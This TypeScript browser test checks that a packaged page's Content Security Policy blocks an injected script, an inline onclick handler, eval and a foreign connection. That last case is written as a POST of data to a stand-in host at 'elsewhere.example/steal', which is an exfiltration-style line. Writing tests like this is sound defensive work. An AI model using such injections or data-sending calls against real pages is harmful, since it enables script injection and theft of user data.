import { expect, type PackageWay, test } from './kit';

/**
 * The page's content security policy, in the offline package opened from a file URL and over
 * http: the module runs under it, and what anyone slips into the page is refused.
 */
const WAYS: PackageWay[] = ['file', 'http'];

// Each refusal below is reported by the page and by the kit's listener.
test.use({
  expectedErrors: ['policy violation: ', 'Refused to ', 'violates the following Content Security Policy'],
});

for (const way of WAYS) {
  test(`from ${way}: an injected script, an inline handler, eval and a foreign connection are refused`, async ({
    packaged,
    page,
  }) => {
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.violatedDirective));
    });
    await packaged.open(way, null);
    await expect(page.getByRole('heading', { name: '详情' })).toBeVisible();
    const violations = () =>
      page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
    // The module itself ran without a refusal.
    expect(await violations()).toEqual([]);

    const outcome = await page.evaluate(async () => {
      const w = window as unknown as Record<string, unknown>;
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.body.appendChild(script);

      const button = document.createElement('button');
      button.setAttribute('onclick', 'window.__clicked = true');
      document.body.appendChild(button);
      button.click();

      // Later, on the page's own turn: the test's own evaluation is let through.
      const evaluated = await new Promise<string>((resolve) =>
        setTimeout(() => {
          try {
            // biome-ignore lint/security/noGlobalEval: the test shows the policy refuses it
            resolve(String(eval('"ran"')));
          } catch (error) {
            resolve((error as Error).name);
          }
        }, 0),
      );
      const fetched = await fetch('https://elsewhere.example/steal', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'refused',
      );
      return { injected: w.__injected ?? false, clicked: w.__clicked ?? false, evaluated, fetched };
    });
    expect(outcome).toEqual({ injected: false, clicked: false, evaluated: 'EvalError', fetched: 'refused' });
    await expect
      .poll(async () => [...new Set(await violations())].sort())
      .toEqual(['connect-src', 'script-src-attr', 'script-src-elem', 'script-src'].sort());
  });
}
